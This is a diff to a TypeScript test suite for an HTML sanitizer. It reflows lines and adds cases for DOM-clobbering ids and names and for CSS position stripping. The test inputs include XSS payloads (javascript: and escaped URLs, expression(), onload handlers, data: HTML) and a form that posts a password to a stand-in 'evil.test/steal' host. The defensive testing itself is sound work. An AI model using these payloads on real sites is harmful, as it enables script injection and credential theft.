@@ -18,7 +18,8 @@ function scriptHoles(box: HTMLElement): string[] {
   const holes: string[] = [];
   for (const el of Array.from(box.querySelectorAll('*'))) {
     const tag = el.tagName.toLowerCase();
-    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'svg', 'style', 'base', 'meta', 'link'].includes(tag)) holes.push(tag);
+    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'svg', 'style', 'base', 'meta', 'link'].includes(tag))
+      holes.push(tag);
     for (const attr of Array.from(el.attributes)) {
       if (SCRIPTY_ATTRIBUTE.test(attr.name)) holes.push(`${tag}[${attr.name}]`);
       if (/javascript:|vbscript:|expression\s*\(/i.test(attr.value)) holes.push(`${tag}[${attr.name}=${attr.value}]`);
@@ -41,7 +42,10 @@ describe('sanitizeHtml', () => {
     ['a style with expression()', '<p style="width: expression(alert(1))">x</p>'],
     ['a style with url(javascript:)', '<p style="background: url(javascript:alert(1))">x</p>'],
     ['a style with an escaped url', '<p style="background: url(\\6a avascript:alert(1))">x</p>'],
-    ['a form with action', '<form action="http://evil.test/steal"><input name="pwd"><button formaction="http://evil.test/">go</button></form>'],
+    [
+      'a form with action',
+      '<form action="http://evil.test/steal"><input name="pwd"><button formaction="http://evil.test/">go</button></form>',
+    ],
     ['a body onload', '<body onload="alert(1)"><p>x</p></body>'],
     ['a data: html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
     ['a data: image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
@@ -50,6 +54,31 @@ describe('sanitizeHtml', () => {
     const box = render(html);
     expect(scriptHoles(box)).toEqual([]);
     expect(box.innerHTML).not.toMatch(/alert/);
+  });
+
+  it.each([
+    ['an id that would clobber a global', '<img id="__clobbered" src="/uploads/a.png"><p id="x">文</p>', 'id'],
+    [
+      'a name that would clobber a document property',
+      '<img name="cookie" src="/uploads/a.png"><a name="top">文</a>',
+      'name',
+    ],
+  ])('drops %s', (_case, html, attribute) => {
+    const box = render(html);
+    expect(box.querySelectorAll(`[${attribute}]`)).toHaveLength(0);
+    expect(box.querySelector('img')!.getAttribute('src')).toBe('/uploads/a.png');
+  });
+
+  it.each([
+    ['position: fixed', 'position: fixed; inset: 0; z-index: 9999; color: red', 'inset: 0; z-index: 9999; color: red'],
+    ['position: absolute', 'color: red;position:absolute;top:0', 'color: red;top:0'],
+    ['an uppercase POSITION: FIXED', 'POSITION: FIXED !important', null],
+    ['a position hidden by a comment', 'position:/**/fixed; color: red', 'color: red'],
+    ['position: relative, which stays in the text', 'position: relative; top: 2px', 'position: relative; top: 2px'],
+  ])('lifts nothing out of the text: %s', (_case, style, kept) => {
+    const box = render(`<p style="${style}">文字</p>`);
+    expect(box.querySelector('p')!.getAttribute('style')).toBe(kept);
+    expect(box.querySelector('p')!.textContent).toBe('文字');
   });
 
   it('keeps formatting, tables, pictures and plain links', () => {
@@ -67,7 +96,11 @@ describe('sanitizeHtml', () => {
     expect(pictures.map((img) => img.getAttribute('src'))).toEqual(['http://x/a.jpg', '/uploads/b.png']);
     expect(pictures.every((img) => img.getAttribute('loading') === 'lazy')).toBe(true);
     const links = Array.from(box.querySelectorAll('a'));
-    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://ostrelle.test/help', 'mailto:kf@ostrelle.test', 'tel:4000000000']);
+    expect(links.map((a) => a.getAttribute('href'))).toEqual([
+      'https://ostrelle.test/help',
+      'mailto:kf@ostrelle.test',
+      'tel:4000000000',
+    ]);
     expect(links[0].getAttribute('target')).toBe('_blank');
     expect(links[0].getAttribute('rel')).toBe('noopener noreferrer');
     expect(links[1].hasAttribute('target')).toBe(false);
